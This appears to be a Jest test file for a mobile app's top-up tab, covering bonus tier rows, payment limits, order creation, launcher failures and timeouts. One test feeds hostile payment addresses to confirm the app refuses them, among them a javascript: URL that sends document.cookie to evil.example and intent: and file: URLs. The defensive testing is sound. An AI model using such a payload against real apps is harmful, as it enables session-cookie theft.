// The top-up tab against replies the stand-in gateway never sends: odd
// bonus tiers and failed loads, payment orders without a usable page
// address, and a gateway that does not answer.
import { act, screen } from '@testing-library/react-native';

import { t } from '@/i18n';
import { urlLauncher } from '@/platform/url-launcher';
import { getSession } from '@/state/session';
import { renderApp } from '@/test-utils/render-app';
import { until, untilIdle } from '@/test-utils/screen-test';
import type { ScriptedReply } from '@/test-utils/scripted-server';
import { isBusy, press, useScriptedTopup } from '@/test-utils/topup-test-kit';

import { bonusRowText } from './bonus-tiers-card';
import { BonusTier } from './records';
import { paymentOrderLimit } from './topup-actions';
import { TopupTab } from './topup-tab';

/**
 * The balance 7.5 is what openSignedIn waits to see as $7.50.
 */
const kit = useScriptedTopup({ username: 'amy', balance: 7.5 });
const { server } = kit;

const BONUS = 'GET /api/user/recharge/bonus-config';

/**
 * Waits for the balance text, so the profile has arrived before a test goes on. Routes must be
 * passed in here when they concern loads that start with the tab, such as the bonus tiers.
 */
async function openSignedIn(routes: Record<string, ScriptedReply> = {}) {
  await kit.openTab(routes);
  await screen.findByText('$7.50');
}

/**
 * The tile stands for a fixed $20, and the line in the sheet shows that amount beside the limits.
 * It returns once the channel is pressed, without waiting for the order's outcome, which each
 * caller checks for itself.
 */
async function payTwenty() {
  await press(t('alipay_wechat'));
  expect(await screen.findByText('$20 · $0.01-$100')).toBeTruthy();
  await press('Alipay');
}

// The limit is one object shared with the tab's module. Putting it back after each test keeps the
// shortened limit of the last test from reaching others, even when that test fails.
afterEach(() => {
  paymentOrderLimit.ms = 20_000;
});

describe('the bonus tier rows', () => {
  it.each([
    [{ label: 'VIP', rate: 0.1 }, 'VIP · +10%'],
    [{ min_amount: 100, rate: 0.05 }, '$100+ · +5%'],
    [{ min_amount: 20 }, '$20+ · +0%'],
    [{ label: 'Gold', min_amount: 50, rate: 0.07 }, 'Gold · +7%'],
    [{ min_amount: 12.5, rate: 0.025 }, '$12.5+ · +3%'],
    [{ min_amount: '30', rate: '0.15' }, '$30+ · +15%'],
    [{ min_amount: 10, rate: 'lots' }, '$10+'],
    [{ label: 'Odd', rate: { x: 1 } }, 'Odd'],
    [{ label: '', min_amount: 100, rate: 0.1 }, ' · +10%'],
    [{ label: null, min_amount: 100, rate: 0.1 }, '$100+ · +10%'],
  ])('%j reads %j', (tier, text) => {
    expect(bonusRowText(BonusTier.fromJson(tier))).toBe(text);
  });

  it('shows the tiers in the order received', async () => {
    await openSignedIn({
      [BONUS]: { body: { tiers: [{ min_amount: 50, rate: 0.05 }, { label: 'Starter' }] } },
    });
    await screen.findByText(t('bonus_tiers'));
    // The matches come in the order of the rendered tree, so comparing the whole array checks the
    // order of the rows and not just their presence.
    const rows = screen.getAllByText(/^(\$50\+ · \+5%|Starter · \+0%)$/).map((n) => n.props.children);
    expect(rows).toEqual(['$50+ · +5%', 'Starter · +0%']);
  });

  it('shows a failed load with its reason, and Retry asks again', async () => {
    await openSignedIn({ [BONUS]: { status: 500, body: { error: 'Bonus service down' } } });
    expect(await screen.findByText('Bonus service down')).toBeTruthy();
    expect(screen.getByText(t('bonus_tiers'))).toBeTruthy();
    expect(kit.sent(BONUS)).toBe(1);

    // The 300 ms delay holds the reply back long enough for the busy mark on Retry to be seen; an
    // instant reply could end it before the next line looks.
    kit.route({ [BONUS]: { delayMs: 300, body: { tiers: [{ label: 'VIP', rate: 0.1 }] } } });
    await press(t('retry'));
    await until(() => isBusy(t('retry')), 'the busy Retry');
    expect(await screen.findByText('VIP · +10%')).toBeTruthy();
    expect(screen.queryByText('Bonus service down')).toBeNull();
    expect(kit.sent(BONUS)).toBe(2);
  });

  it('reloads the tiers and the balance on a pull', async () => {
    await openSignedIn({ [BONUS]: { body: { tiers: [] } } });
    kit.route({ [BONUS]: { body: { tiers: [{ label: 'Gold', rate: 0.07 }] } } });
    await act(async () => {
      // A pull has no simple event in the test renderer, so the refresh control is found by its
      // refreshing prop and its handler is called directly.
      screen.UNSAFE_getByProps({ refreshing: false }).props.onRefresh();
    });
    expect(await screen.findByText('Gold · +7%')).toBeTruthy();
    expect(kit.sent(BONUS)).toBe(2);
  });
});

describe('the limits line', () => {
  it('reads $0.50 - $100 for the limits 0.5 and 99.6', async () => {
    kit.route({ 'GET /api/public/config': { body: { recharge_min: 0.5, recharge_max: 99.6 } } });
    // The limits are loaded into the session before the tab is drawn. The upper limit is shown in
    // whole dollars, 99.6 as $100, while the lower one keeps its cents.
    await getSession().loadPublicConfig();
    renderApp(<TopupTab />);
    expect(await screen.findByText('$0.50 - $100')).toBeTruthy();
  });
});

describe('creating a payment order', () => {
  it.each([
    ['without "pay_url"', { order_no: 'PP1' }],
    ['with an empty "pay_url"', { order_no: 'PP1', pay_url: '' }],
    ['with a javascript: "pay_url"', { pay_url: 'javascript:fetch("//evil.example/"+document.cookie)' }],
    ['with an intent: "pay_url"', { pay_url: 'intent://x#Intent;package=com.evil;end' }],
    ['with a file: "pay_url"', { pay_url: 'file:///sdcard/evil.html' }],
    ['with a plain-http "pay_url" elsewhere', { pay_url: 'http://evil.example/pay/PP1' }],
  ])('shows the page as unavailable for a reply %s, and opens nothing', async (_what, reply) => {
    // The launcher would agree to open anything here, so the refusal has to come from the check of
    // the address itself, before canOpen is even asked.
    const canOpen = jest.spyOn(urlLauncher, 'canOpen').mockResolvedValue(true);
    const open = jest.spyOn(urlLauncher, 'openExternal').mockResolvedValue();
    await openSignedIn({ 'POST /api/user/payment/create': { body: reply } });
    await payTwenty();
    expect(await screen.findByText(t('payment_page_unavailable'))).toBeTruthy();
    expect(canOpen).not.toHaveBeenCalled();
    expect(open).not.toHaveBeenCalled();
    expect(screen.queryByText(t('creating_order'))).toBeNull();
  });

  it('sends the method and amount, and opens an https page or an app link', async () => {
    jest.spyOn(urlLauncher, 'canOpen').mockResolvedValue(true);
    const open = jest.spyOn(urlLauncher, 'openExternal').mockResolvedValue();
    // An app link with its own scheme is accepted as well as https, and has to reach the launcher
    // unchanged, query included.
    const payUrl = 'alipays://platformapi/startapp?saId=10000007&qrcode=x';
    await openSignedIn({ 'POST /api/user/payment/create': { body: { pay_url: payUrl } } });
    await payTwenty();
    await until(() => open.mock.calls.length === 1, 'the app link opened');
    expect(open).toHaveBeenCalledWith(payUrl);
    const sent = server.requests.find((r) => r.path === '/api/user/payment/create');
    expect(sent?.body).toEqual({ amount: 20, method: 'alipay' });
    await until(() => screen.queryByText(t('creating_order')) === null, 'the overlay gone');
  });

  it('shows the page as unavailable when no application can open it', async () => {
    jest.spyOn(urlLauncher, 'canOpen').mockResolvedValue(false);
    const open = jest.spyOn(urlLauncher, 'openExternal').mockResolvedValue();
    await openSignedIn({
      'POST /api/user/payment/create': { body: { pay_url: 'https://pay.example.com/PP1' } },
    });
    await payTwenty();
    expect(await screen.findByText(t('payment_page_unavailable'))).toBeTruthy();
    // When canOpen answers false the launch must not be tried at all; the message alone tells the
    // user.
    expect(open).not.toHaveBeenCalled();
  });

  it('reports a launcher failure after "create order failed"', async () => {
    jest.spyOn(urlLauncher, 'canOpen').mockResolvedValue(true);
    // The launcher fails after the order was created. The error's message is added to the general
    // text, and the overlay has to come down on this path too, or the tab would stay covered.
    jest.spyOn(urlLauncher, 'openExternal').mockRejectedValue(new Error('No Activity found'));
    await openSignedIn({
      'POST /api/user/payment/create': { body: { pay_url: 'https://pay.example.com/PP1' } },
    });
    await payTwenty();
    expect(await screen.findByText(`${t('create_order_failed')}: No Activity found`)).toBeTruthy();
    expect(screen.queryByText(t('creating_order'))).toBeNull();
  });

  it("shows the gateway's error text", async () => {
    await openSignedIn({
      'POST /api/user/payment/create': { status: 400, body: { error: 'Channel closed' } },
    });
    await payTwenty();
    // The match is on the whole text, so the gateway's reason stands alone, without the "create
    // order failed" prefix that a launcher failure or a timeout gets.
    expect(await screen.findByText('Channel closed')).toBeTruthy();
  });

  it('gives up after the time limit, with the overlay up until then', async () => {
    // Long enough that the overlay is still up when the press has settled,
    // however slowly a loaded machine runs the test.
    paymentOrderLimit.ms = 1500;
    const open = jest.spyOn(urlLauncher, 'openExternal').mockResolvedValue();
    // The server keeps this request open until server.release is called, so the time limit is what
    // ends the wait.
    await openSignedIn({ 'POST /api/user/payment/create': { hang: true } });
    await payTwenty();
    expect(await screen.findByText(t('creating_order'))).toBeTruthy();
    expect(screen.getByTestId('creating-order-overlay')).toBeTruthy();
    // The limit of 1500 ms is reported as 1.5 seconds. The search gets 5000 ms because the message
    // cannot appear before the limit has passed.
    expect(
      await screen.findByText(
        `${t('create_order_failed')}: no reply within 1.5 seconds`,
        {},
        { timeout: 5000 },
      ),
    ).toBeTruthy();
    expect(screen.queryByText(t('creating_order'))).toBeNull();
    // The reply arrives after the app has given up. Its address is a good one, so a late answer
    // that was still followed would open a page the user no longer expects.
    server.release({ body: { pay_url: 'https://pay.example.com/late' } });
    await untilIdle();
    expect(open).not.toHaveBeenCalled();
  });
});
